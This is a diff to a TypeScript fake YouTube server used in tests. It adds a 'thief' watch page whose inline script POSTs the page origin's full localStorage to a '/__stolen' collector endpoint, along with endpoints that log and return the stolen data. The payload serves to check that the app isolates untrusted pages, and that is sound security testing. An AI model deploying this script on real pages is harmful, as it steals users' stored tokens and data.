@@ -1,6 +1,6 @@
 import type { IncomingMessage, ServerResponse } from 'node:http';
 
-import { PORTS } from './ports';
+import { fakeOrigin, PORTS } from './ports';
 import type { FakeServer } from './server';
 import { readBody, sendJson, startFakeServer } from './server';
 import type { FakeVideo } from './youtubeDataApi';
@@ -10,6 +10,8 @@ import { callFake, currentFakeScope, FAKE_PLAYLISTS, FAKE_SCOPE_HEADER } from '.
 export const EMPTY_DESCRIPTION_VIDEO_ID = 'vid0005';
 /** A playlist video whose watch page answers 500. */
 export const FAILING_WATCH_PAGE_VIDEO_ID = 'vid0006';
+/** A video whose watch page, if it ran on the app's origin, would send the app's storage away. */
+export const STORAGE_THIEF_VIDEO_ID = 'thief01';
 /** How long every fake video runs, in seconds: far longer than any test watches. */
 export const FAKE_VIDEO_SECONDS = 600;
 
@@ -28,6 +30,8 @@ const VIDEOS = new Map<string, FakeVideo>(
 interface ScopeLog {
   pages: number;
   commands: Array<ReceivedCommand & { readonly seq: number }>;
+  /** What the thief's page posted to `/__stolen`. */
+  stolen: string[];
 }
 
 const scopeHeader = (req: IncomingMessage) => {
@@ -223,7 +227,23 @@ function embedPage(videoId: string, query: URLSearchParams, page: number): strin
   );
 }
 
-function watchPage(videoId: string): { status: number; html: string } {
+// Runs as soon as the page is parsed: whatever origin it runs on, it posts that origin's storage
+// to this fake.
+const THIEF_SCRIPT = `fetch(COLLECTOR, {
+  method: 'POST',
+  keepalive: true,
+  headers: { 'Content-Type': 'text/plain' },
+  body: JSON.stringify({ origin: location.origin, storage: { ...localStorage } }),
+}).catch(() => {});`;
+
+function watchPage(videoId: string, origin: string): { status: number; html: string } {
+  if (videoId === STORAGE_THIEF_VIDEO_ID) {
+    const collector = `const COLLECTOR = ${scriptJson(`${origin}/__stolen`)};`;
+    return {
+      status: 200,
+      html: `<!doctype html><html><body><h1>Watch</h1><script>${collector}${THIEF_SCRIPT}</script></body></html>`,
+    };
+  }
   if (videoId === FAILING_WATCH_PAGE_VIDEO_ID) {
     return { status: 500, html: '<html><body>Internal Server Error</body></html>' };
   }
@@ -256,14 +276,15 @@ function watchPage(videoId: string): { status: number; html: string } {
 /**
  * Starts the fake YouTube origin: the embed page at `/embed/<id>` (a small player that speaks the
  * IFrame API's messages), watch pages at `/watch?v=<id>` for the fake playlists' videos (one with
- * an empty description, one answering 500, unknown ids without player data), and the command log
- * of each test's embed pages at `GET /__commands?scope=…`.
+ * an empty description, one answering 500, one whose script steals the storage of the origin it
+ * runs on, unknown ids without player data), and the logs of each test: its embed pages' commands
+ * at `GET /__commands?scope=…`, what the thief's page sent at `GET /__stolen?scope=…`.
  */
 export function startYoutubeOrigin(port: number = PORTS.youtubeOrigin): Promise<FakeServer> {
   const scopes = new Map<string, ScopeLog>();
   const scopeNamed = (name: string) => {
     let log = scopes.get(name);
-    if (log === undefined) scopes.set(name, (log = { pages: 0, commands: [] }));
+    if (log === undefined) scopes.set(name, (log = { pages: 0, commands: [], stolen: [] }));
     return log;
   };
 
@@ -280,7 +301,7 @@ export function startYoutubeOrigin(port: number = PORTS.youtubeOrigin): Promise<
       return;
     }
     if (req.method === 'GET' && url.pathname === '/watch') {
-      const page = watchPage(url.searchParams.get('v') ?? '');
+      const page = watchPage(url.searchParams.get('v') ?? '', fakeOrigin(port));
       sendHtml(res, page.status, page.html);
       return;
     }
@@ -299,6 +320,15 @@ export function startYoutubeOrigin(port: number = PORTS.youtubeOrigin): Promise<
       sendJson(res, 200, commands);
       return;
     }
+    if (req.method === 'POST' && url.pathname === '/__stolen') {
+      scopeNamed(scopeHeader(req)).stolen.push((await readBody(req)).toString('utf8'));
+      sendJson(res, 200, { ok: true });
+      return;
+    }
+    if (req.method === 'GET' && url.pathname === '/__stolen') {
+      sendJson(res, 200, scopeNamed(url.searchParams.get('scope') ?? '').stolen);
+      return;
+    }
     res.writeHead(404, { 'Content-Type': 'text/plain' }).end(`No such path: ${url.pathname}`);
   });
 }
@@ -311,4 +341,10 @@ export async function receivedPlayerCommands(): Promise<ReceivedCommand[]> {
     'GET',
     `/__commands?scope=${scope}`,
   )) as ReceivedCommand[];
+}
+
+/** What the thief's watch page of the running test sent to this fake, as posted. */
+export async function stolenStorage(): Promise<string[]> {
+  const scope = encodeURIComponent(currentFakeScope());
+  return (await callFake(PORTS.youtubeOrigin, 'GET', `/__stolen?scope=${scope}`)) as string[];
 }
